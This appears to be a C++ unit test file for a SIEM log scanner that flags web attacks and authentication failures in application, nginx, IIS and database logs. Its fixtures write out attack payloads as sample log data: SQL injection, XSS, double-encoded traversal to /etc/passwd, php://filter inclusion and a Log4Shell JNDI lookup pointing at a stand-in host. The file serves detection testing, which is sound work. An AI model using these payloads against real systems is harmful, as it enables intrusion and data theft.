#include "siem/custom_log_analysis.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace tarvexo::siem {
namespace {

std::vector<detection::SecurityEvent> scan(std::string_view text, std::vector<std::string> keywords = {}, bool multiline = false,
                                std::optional<std::string> pattern = std::nullopt) {
  return scan_custom_logs("app.log", text, keywords, multiline, pattern);
}

TEST(PercentDecode, Cases) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"%41%62c", "Abc"},       {"a%00b", "a b"},      {"%zz1", "%zz1"},   {"x%4", "x%4"},
      {"x%", "x%"},             {"%+41", "%+41"},      {"a+b", "a+b"},     {"%252e%252e%252f", "%2e%2e%2f"},
      {"%ff!", "\uFFFD!"},      {"%%41", "%A"},        {"%2F%2f", "//"},
  };
  for (const auto& [in, out] : cases) EXPECT_EQ(percent_decode(in), out) << in;
  EXPECT_EQ(percent_decode(percent_decode("%252e%252e%252f")), "../");
}

TEST(StructuredFields, Shapes) {
  struct Case {
    std::string record;
    StructuredFields expected;
  };
  const std::string nginx_json =
      R"({"time_local":"16/Dec/2026:10:00:02 +0000","client_ip":"-","remote_addr":"192.0.2.10",)"
      R"("remote_user":"","request":"GET /a HTTP/1.1","status":"200","user":" carol "})";
  const std::vector<Case> cases = {
      {nginx_json, {"192.0.2.10", "carol", "- 192.0.2.10  GET /a HTTP/1.1 200 16/Dec/2026:10:00:02 +0000  carol "}},
      {R"({"status":200,"bytes":5})", {"", "", ""}},
      {R"({"ip":"x"} trailing)", {"", "", R"({"ip":"x"} trailing)"}},
      {R"(203.0.113.7 - - [16/Dec/2026:10:00:00 +0000] "GET / HTTP/1.1" 200 5)",
       {"203.0.113.7", "", R"(203.0.113.7 - - [16/Dec/2026:10:00:00 +0000] "GET / HTTP/1.1" 200 5)"}},
      {R"(2001:db8::1 - alice [16/Dec/2026:10:00:01 +0000] "GET /")",
       {"2001:db8::1", "alice", R"(2001:db8::1 - alice [16/Dec/2026:10:00:01 +0000] "GET /")"}},
      {"web01 - bob [16/Dec/2026:10:00:01 +0000] \"GET /\"", {"", "", "web01 - bob [16/Dec/2026:10:00:01 +0000] \"GET /\""}},
      {"2026-12-16 10:00:03 10.0.0.1 GET /login.aspx - 443 admin 2001:0db8:0:0:0:0:0:0005 Mozilla/5.0 200",
       {"2001:db8::5", "admin",
        "2026-12-16 10:00:03 10.0.0.1 GET /login.aspx - 443 admin 2001:0db8:0:0:0:0:0:0005 Mozilla/5.0 200"}},
      {"2026-12-16 10:00:03 10.0.0.1 GET / - 443 - host 200", {"", "", "2026-12-16 10:00:03 10.0.0.1 GET / - 443 - host 200"}},
      {"2026-12-16 10:00:03 a b c d e f", {"", "", "2026-12-16 10:00:03 a b c d e f"}},
  };
  for (const auto& c : cases) EXPECT_EQ(structured_fields(c.record), c.expected) << c.record;
}

constexpr std::string_view kJavaTrace =
    "2026-12-16 10:00:00 ERROR request failed\n"
    "java.sql.SQLException: Access denied for user 'app'@'10.0.0.5'\r\n"
    "\tat com.mysql.Driver.connect(Driver.java:10)\n"
    "\n"
    "Caused by: java.net.ConnectException: refused\n"
    "\tat java.net.Socket.connect(Socket.java:5)\n";

TEST(CustomLogRecords, JavaStackTraceInBothModes) {
  const std::vector<std::string> keywords = {"Exception"};
  auto single = scan(kJavaTrace, keywords);
  ASSERT_EQ(single.size(), 2u);
  EXPECT_EQ(single[0].rule_code, "db_brute_force");
  EXPECT_EQ(single[0].summary, "[app.log] java.sql.SQLException: Access denied for user 'app'@'10.0.0.5'");
  EXPECT_EQ(single[1].rule_code, "custom_log_match");
  EXPECT_EQ(single[1].command_line, "Exception");

  const std::string joined =
      "java.sql.SQLException: Access denied for user 'app'@'10.0.0.5' | at com.mysql.Driver.connect(Driver.java:10)"
      " | Caused by: java.net.ConnectException: refused | at java.net.Socket.connect(Socket.java:5)";
  for (const auto& pattern : {std::optional<std::string>{}, std::optional<std::string>{"("},
                              std::optional<std::string>{"  "}}) {
    auto multi = scan(kJavaTrace, keywords, true, pattern);
    ASSERT_EQ(multi.size(), 1u);
    EXPECT_EQ(multi[0].summary, "[app.log] " + joined);
  }
  auto refused_pattern = scan(kJavaTrace, keywords, false, "(");
  ASSERT_EQ(refused_pattern.size(), 1u) << "a refused pattern still selects multi-line records";

  auto by_pattern = scan(kJavaTrace, keywords, false, R"(^\d{4}-\d{2}-\d{2} )");
  ASSERT_EQ(by_pattern.size(), 1u);
  EXPECT_EQ(by_pattern[0].rule_code, "db_brute_force");
  EXPECT_EQ(by_pattern[0].summary, "[app.log] 2026-12-16 10:00:00 ERROR request failed | " + joined);
  std::string huge;
  for (int i = 0; i < 40; ++i) huge += "(?:abc|def|ghi)[a-z]{1000}";
  EXPECT_EQ(custom_log_records(kJavaTrace, false, huge).size(), 2u)
      << "a pattern over the program limit is refused (accepted, it would match no line: one record)";
}

TEST(CustomLogRecords, PythonTracebackInBothModes) {
  constexpr std::string_view text =
      "Traceback (most recent call last):\n"
      "  File \"/srv/app.py\", line 3, in <module>\n"
      "    main()\n"
      "ValueError: bad\n";
  const std::vector<std::string> keywords = {"traceback"};
  auto single = scan(text, keywords);
  ASSERT_EQ(single.size(), 1u);
  EXPECT_EQ(single[0].summary, "[app.log] Traceback (most recent call last):");
  auto multi = scan(text, keywords, true);
  ASSERT_EQ(multi.size(), 1u);
  EXPECT_EQ(multi[0].summary,
            "[app.log] Traceback (most recent call last): | File \"/srv/app.py\", line 3, in <module> | main()");
  EXPECT_EQ(custom_log_records(text, true, std::nullopt).size(), 2u);
}

TEST(CustomLogRecords, JoinedRecordCaps) {
  const std::string long_record(1199, 'a');
  auto records = custom_log_records(long_record + "\n  at one\n  at two\n", true, std::nullopt);
  ASSERT_EQ(records.size(), 1u);
  EXPECT_EQ(records[0], long_record + " | ");

  const std::string shorter(1190, 'b');
  records = custom_log_records(shorter + "\n at ééééééééé\n", true, std::nullopt);
  ASSERT_EQ(records.size(), 1u);
  EXPECT_EQ(records[0], shorter + " | at éééé") << "seven characters, not bytes";
}

TEST(ScanCustomLogs, AccessLogFixtures) {
  constexpr std::string_view text =
      R"(203.0.113.7 - - [16/Dec/2026:10:00:00 +0000] "GET /search?q=1%27%20OR%201%3D1-- HTTP/1.1" 200 512 "-" "curl/8.0")"
      "\n"
      R"(2001:db8::1 - alice [16/Dec/2026:10:00:01 +0000] "GET /?q=%3Cscript%3Ealert(1)%3C/script%3E HTTP/1.1" 200 10 "-" "Mozilla/5.0")"
      "\n"
      R"(198.51.100.4 - bob [16/Dec/2026:10:00:02 +0000] "GET /static/%252e%252e%252f%252e%252e%252fetc/passwd HTTP/1.1" 404 0 "-" "-")"
      "\n"
      R"(198.51.100.5 - - [16/Dec/2026:10:00:03 +0000] "GET /download?file=..%2F..%2Fhome HTTP/1.1" 404 0 "-" "-")"
      "\n"
      R"(198.51.100.6 - - [16/Dec/2026:10:00:04 +0000] "GET /index.html HTTP/1.1" 200 99 "-" "-")"
      "\n";
  auto events = scan(text);
  ASSERT_EQ(events.size(), 4u);
  EXPECT_EQ(events[0].rule_code, "web_sqli_attempt");
  EXPECT_EQ(events[0].command_line, "' or 1=1");
  EXPECT_EQ(events[0].source_ip, "203.0.113.7");
  EXPECT_EQ(events[0].username, std::nullopt);
  EXPECT_EQ(events[0].channel, "app.log");
  EXPECT_EQ(events[0].count, 1u);
  EXPECT_EQ(events[1].rule_code, "web_xss_attempt");
  EXPECT_EQ(events[1].source_ip, "2001:db8::1");
  EXPECT_EQ(events[1].username, "alice");
  EXPECT_EQ(events[2].rule_code, "web_lfi_traversal");
  EXPECT_EQ(events[2].command_line, "../etc/passwd") << "found only after the second decoding";
  EXPECT_EQ(events[2].username, "bob");
  EXPECT_EQ(events[3].rule_code, "web_lfi_traversal");
  EXPECT_EQ(events[3].command_line, "../../");
  EXPECT_EQ(events[3].process_name, std::nullopt);
}

TEST(ScanCustomLogs, JsonAndW3cFixtures) {
  constexpr std::string_view text =
      R"({"time_local":"16/Dec/2026:10:00:02 +0000","client_ip":"-","remote_addr":"192.0.2.10","remote_user":"",)"
      R"("request":"GET /api?x=%24%7Bjndi%3Aldap%3A%2F%2Fevil%2Fa%7D HTTP/1.1","status":"200"})"
      "\n"
      "#Software: Internet Information Services 10.0\n"
      "#Fields: date time s-ip cs-method cs-uri-stem cs-uri-query s-port cs-username c-ip cs(User-Agent) sc-status\n"
      "2026-12-16 10:00:03 10.0.0.1 GET /login.aspx q=1'%20or%201=1 443 admin 2001:0db8:0:0:0:0:0:0005 Mozilla/5.0 200\n"
      "2026-12-16 10:00:04 10.0.0.1 GET /x.php file=php://filter/resource=index 443 - 192.0.2.99 Mozilla/5.0 200\n";
  auto events = scan(text);
  ASSERT_EQ(events.size(), 3u);
  EXPECT_EQ(events[0].rule_code, "web_rce_log4shell");
  EXPECT_EQ(events[0].source_ip, "192.0.2.10");
  EXPECT_EQ(events[0].username, std::nullopt);
  EXPECT_EQ(events[1].rule_code, "web_sqli_attempt");
  EXPECT_EQ(events[1].source_ip, "2001:db8::5");
  EXPECT_EQ(events[1].username, "admin");
  EXPECT_EQ(events[2].rule_code, "web_lfi_traversal");
  EXPECT_EQ(events[2].command_line, "php://filter");
  EXPECT_EQ(events[2].source_ip, "192.0.2.99");
  EXPECT_EQ(events[2].username, std::nullopt);
}

TEST(ScanCustomLogs, DatabaseAndAuthFailures) {
  constexpr std::string_view text =
      "2026-12-16 10:00:05.123 UTC [4242] FATAL:  password authentication failed for user \"postgres\"\n"
      "2026-12-16T10:00:06.000000Z 12 [Note] Access denied for user 'root'@'192.0.2.50' (using password: YES)\n"
      "Dec 16 10:00:07 mac app[1]: pam_unix(login:auth): authentication failure; user=eve\n";
  auto events = scan(text);
  ASSERT_EQ(events.size(), 3u);
  EXPECT_EQ(events[0].rule_code, "db_brute_force");
  EXPECT_EQ(events[0].command_line, "password authentication failed");
  EXPECT_EQ(events[1].rule_code, "db_brute_force");
  EXPECT_EQ(events[1].command_line, "access denied for user");
  EXPECT_EQ(events[2].rule_code, "auth_failed");
}

TEST(ScanCustomLogs, KeywordsOrderAndLimits) {
  const std::vector<std::string> keywords = {"ab", "  PANIC Mode ", "disk full"};
  auto events = scan("ab ab ab\nkernel: panic MODE entered\nunion select <script\n", keywords);
  ASSERT_EQ(events.size(), 2u);
  EXPECT_EQ(events[0].rule_code, "custom_log_match");
  EXPECT_EQ(events[0].command_line, "PANIC Mode");
  EXPECT_EQ(events[1].rule_code, "web_sqli_attempt") << "one event, the first group decides";

  std::string many;
  for (int i = 0; i < 40; ++i) many += "GET /?q=%3Cscript%3E" + std::to_string(i) + "\n";
  events = scan(many);
  ASSERT_EQ(events.size(), kMaxCustomLogEvents);
  EXPECT_EQ(events.back().summary, "[app.log] GET /?q=%3Cscript%3E24");

  events = scan_custom_logs(" - ", std::string(500, 'x') + " union select", {}, false, std::nullopt);
  ASSERT_EQ(events.size(), 1u);
  EXPECT_EQ(events[0].channel, std::nullopt);
  EXPECT_EQ(events[0].summary.size(), detection::kMaxEventSummaryScalars);
}

}  // namespace
}  // namespace tarvexo::siem
